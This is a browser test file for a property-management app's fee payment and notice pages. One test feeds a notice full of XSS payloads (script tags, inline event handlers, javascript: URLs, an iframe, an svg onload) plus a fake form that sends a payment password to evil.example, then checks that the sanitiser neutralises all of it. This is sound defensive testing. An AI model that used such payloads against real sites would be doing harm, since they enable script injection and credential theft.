import { describe, expect, it } from 'vitest';
import { pagePath } from '@/app/routes';
import { answerSheet, freshAppEachTest, HOME, layer, NEAR_CUIHU, picturesSettled, signInAt, stackAtRest, type Session } from './browser';

const TYPES = pagePath('FeeTypesPage');
const BILLS = pagePath('UnpaidBillsPage');
const PAY = pagePath('FeeOrderPayPage');
const RECORDS = pagePath('PaidBillsPage');
const NOTICES = pagePath('NoticeListPage');
const DETAIL = pagePath('NoticeDetailPage');
const HOSTILE_NOTICE =
  '<p>年货市集下周末开市。</p><script>window.__pwned = \'script\'</script>' +
  '<img src="/pictures/news/new-year-market.png" onerror="window.__pwned=\'onerror\'" onload="window.__pwned=\'onload\'">' +
  '<p onclick="window.__pwned=\'onclick\'">报名方式：在物业前台登记。</p><a href="javascript:window.__pwned=\'link\'">点此报名</a>' +
  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe><svg onload="window.__pwned=\'svg\'"><circle r="4"/></svg>' +
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入支付密码"></form>' +
  '<img src="x" onerror="window.__pwned=\'broken\'"><style>body{display:none}</style><p>活动时间：周六下午 2 点。</p>';

let s: Session;
// A payment made by one test must not be found by the next.
freshAppEachTest({ geolocation: NEAR_CUIHU }, (session) => (s = session));

/** Signs in as user 1 through the shortcut's login gate, then opens the shortcut from the home tab. */
async function openShortcut(title: string) {
  const shortcut = layer(s.page, HOME).locator('.home-shortcut', { hasText: title });
  await signInAt(s, shortcut);
  await shortcut.click();
}

/** From the fee types to the pay page with both unpaid property bills selected. */
async function toPayPage() {
  await openShortcut('物业缴费');
  await layer(s.page, TYPES).locator('.fee-tile', { hasText: '物业费' }).click();
  const bills = layer(s.page, BILLS);
  await expect.poll(() => bills.locator('.bill').count(), { timeout: 5000 }).toBe(2);
  expect(await bills.locator('.bills-foot__sum').innerText()).toContain('200.20');
  await bills.getByRole('button', { name: '支付（2）' }).click();
  const pay = layer(s.page, PAY);
  await expect.poll(() => pay.locator('.pay-card__money').innerText(), { timeout: 5000 }).toContain('200.20');
  return pay;
}

/** Taps "去付款" and answers the simulated provider's sheet. */
async function payAndAnswer(pay: ReturnType<typeof layer>, answer: string) {
  await pay.getByRole('button', { name: '去付款' }).click();
  await answerSheet(s, answer);
}

describe('property fees and notices', () => {
  it('pays both bills through the simulated provider, goes back to the fee types, and lists them as paid', async () => {
    const pay = await toPayPage();
    await s.shot('fee-order-pay');
    await payAndAnswer(pay, '支付成功');
    await expect.poll(() => layer(s.page, TYPES).isVisible(), { timeout: 5000 }).toBe(true);

    await layer(s.page, TYPES).locator('.title-bar__button', { hasText: '缴费记录' }).click();
    const records = layer(s.page, RECORDS);
    await expect.poll(() => records.locator('.paid').count(), { timeout: 5000 }).toBeGreaterThan(2);
    // Rows of a page still sliding in have no rendered text until it is laid out.
    await expect.poll(() => records.locator('.month').first().innerText()).toContain('¥100.10');
    const first = await records.locator('.month').first().innerText();
    // Both quarters of 100.10 paid just now.
    expect(first.match(/¥100\.10/g)?.length).toBeGreaterThanOrEqual(2);
    await s.shot('fee-records');

    // The server holds them as paid: the bill list is empty now.
    await s.page.goBack();
    await layer(s.page, TYPES).locator('.fee-tile', { hasText: '物业费' }).click();
    const bills = layer(s.page, BILLS);
    await expect.poll(() => bills.locator('.bills-debt__amount').innerText(), { timeout: 5000 }).toContain('0.00');
    expect(await bills.locator('.bill').count()).toBe(0);
  });

  it('says "您已取消支付。" for a cancelled payment, stays, and leaves the bills unpaid', async () => {
    const pay = await toPayPage();
    await payAndAnswer(pay, '取消支付');
    const dialog = s.page.locator('.van-dialog');
    await expect.poll(() => dialog.innerText(), { timeout: 5000 }).toContain('您已取消支付。');
    await dialog.getByRole('button').click();
    await expect.poll(() => dialog.isVisible()).toBe(false);
    expect(await pay.isVisible()).toBe(true);

    // Out and back in: the server lists both bills again.
    await s.page.goBack();
    // The app takes the next back once this one's page change is over.
    await stackAtRest(s);
    await s.page.goBack();
    await layer(s.page, TYPES).locator('.fee-tile', { hasText: '物业费' }).click();
    await expect.poll(() => layer(s.page, BILLS).locator('.bill').count(), { timeout: 5000 }).toBe(2);
  });

  it('shows a notice with hostile markup without running any of it, and hands its read count back to the list', async () => {
    // The sanitiser's parse of the hostile handlers is reported by the content policy; none runs.
    s.expectViolations(/^script-src-attr inline$/);
    const errors: string[] = [];
    s.page.on('pageerror', (e) => errors.push(e.message));
    await openShortcut('公告头条');
    const list = layer(s.page, NOTICES);
    // The banner takes the shape of its 750 by 300 pictures, so none of their text is cut off.
    const banner = await list.locator('.notices-banner').boundingBox();
    expect(banner!.width / banner!.height).toBeCloseTo(750 / 300, 1);
    const entry = list.locator('.news-item', { hasText: '年货市集下周末开市' });
    await expect.poll(() => entry.count(), { timeout: 5000 }).toBe(1);
    await expect.poll(() => entry.locator('.news-item__views').innerText()).toMatch(/^\d+$/);
    const before = Number(await entry.locator('.news-item__views').innerText());
    // The notice as a hostile editor might have written it: every way markup could run something.
    await s.script({
      path: '/home/getNewsPost',
      data: { id: 5, title: '年货市集下周末开市', cover: '/pictures/news/new-year-market.png', xq_title: '翠湖花园', publish_time: 1798646400, view_num: before + 1, content: HOSTILE_NOTICE },
    });
    await entry.click();

    const detail = layer(s.page, DETAIL);
    const body = detail.locator('.rich-text');
    await expect.poll(() => body.innerText(), { timeout: 5000 }).toContain('报名方式：在物业前台登记。');
    await body.getByText('点此报名').click();
    await picturesSettled(body);
    expect(await s.page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    const html = await body.innerHTML();
    expect(html).not.toMatch(/<script|<iframe|<form|<style|\son\w+=|javascript:/i);
    expect(await detail.locator('.detail__foot').innerText()).toContain(`阅读 ${before + 1}`);
    await s.shot('notice-hostile');

    await s.page.goBack();
    await expect.poll(() => entry.locator('.news-item__views').innerText()).toBe(String(before + 1));
    expect(errors).toEqual([]);
  });
});
